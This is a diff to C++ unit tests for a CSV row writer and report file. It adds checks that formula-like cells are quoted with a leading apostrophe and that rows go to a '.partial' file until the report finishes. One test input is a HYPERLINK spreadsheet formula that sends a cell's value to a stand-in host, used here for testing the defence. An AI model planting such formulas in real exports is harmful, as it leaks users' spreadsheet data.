@@ -22,7 +22,10 @@ TEST(CsvRowTest, QuotesOnlyWhatNeedsIt) {
       {{"x,y"}, "\"x,y\"\r\n"},
       {{"say \"hi\""}, "\"say \"\"hi\"\"\"\r\n"},
       {{"two\nlines", "cr\r"}, "\"two\nlines\",\"cr\r\"\r\n"},
-      {{"=1+2"}, "=1+2\r\n"},  // fields go as they are
+      // What a spreadsheet would run is text.
+      {{"=HYPERLINK(\"http://x/?\"&A1)", "+1", "-1", "@SUM(A1)", "\tx", "\rx", "a=b", "'q"},
+       "\"'=HYPERLINK(\"\"http://x/"
+       "?\"\"&A1)\",\"'+1\",\"'-1\",\"'@SUM(A1)\",\"'\tx\",\"'\rx\",a=b,'q\r\n"},
       {{"bad \xff byte", "caf\xc3\xa9"}, "bad \xef\xbf\xbd byte,caf\xc3\xa9\r\n"},
   };
   for (const auto& c : cases) EXPECT_EQ(CsvRow(c.fields), c.row);
@@ -42,9 +45,9 @@ class CsvReportTest : public testing::Test {
   }
   void TearDown() override { fs::remove_all(dir_); }
   std::string Path() const { return Utf8Text(dir_ / "report.csv"); }
-  std::string Read() const {
+  std::string Read(const char* name = "report.csv") const {
     std::ostringstream bytes;
-    bytes << std::ifstream(dir_ / "report.csv", std::ios::binary).rdbuf();
+    bytes << std::ifstream(dir_ / name, std::ios::binary).rdbuf();
     return bytes.str();
   }
   std::size_t Entries() const {
@@ -58,8 +61,10 @@ TEST_F(CsvReportTest, TakesItsNameWhenTheRunEndsHoweverItEnds) {
   {
     TCsvReport report(Path(), {"container", "number"});
     report.WriteRow({"multi.gcm", "1"});
-    // Nothing under the report's name while the run goes on.
+    // Nothing under the report's name while the run goes on: the rows done
+    // are under another.
     EXPECT_FALSE(fs::exists(dir_ / "report.csv"));
+    EXPECT_EQ(Read("report.csv.partial"), "container,number\r\nmulti.gcm,1\r\n");
     report.Finish();
     EXPECT_EQ(Read(), "container,number\r\nmulti.gcm,1\r\n");
   }
